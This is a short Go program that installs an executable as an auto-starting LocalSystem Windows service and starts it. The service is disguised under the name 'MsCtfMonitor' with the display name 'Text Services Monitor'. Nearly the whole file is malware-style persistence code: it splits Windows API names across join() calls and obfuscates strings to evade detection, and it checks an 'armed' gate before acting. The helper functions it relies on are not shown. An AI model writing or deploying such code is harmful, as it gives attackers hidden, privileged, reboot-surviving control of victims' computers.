// Installs a binary as an automatic LocalSystem service and starts it.
package main

import (
	"os"
)

func main() {
	bin, _ := os.Executable()
	if len(os.Args) > 1 {
		bin = os.Args[1]
	}
	adv := load(S("advapi32.dll"))
	openSCM := adv.fn(join("Open", "SC", "Manager", "W"))
	createSvc := adv.fn(join("Create", "Service", "W"))
	startSvc := adv.fn(join("Start", "Service", "W"))
	if !armed() {
		return
	}
	scm := call(openSCM, 0, 0, 0x0002) // SC_MANAGER_CREATE_SERVICE
	if scm == 0 {
		os.Exit(1)
	}
	const ownProcess, autoStart, allAccess = 0x10, 0x2, 0xF01FF
	svc := call(createSvc, scm, wstr(S("MsCtfMonitor")), wstr(S("Text Services Monitor")), allAccess,
		ownProcess, autoStart, 0, wstr(bin), 0, 0, 0, 0, 0)
	if svc == 0 {
		os.Exit(1)
	}
	call(startSvc, svc, 0, 0)
}
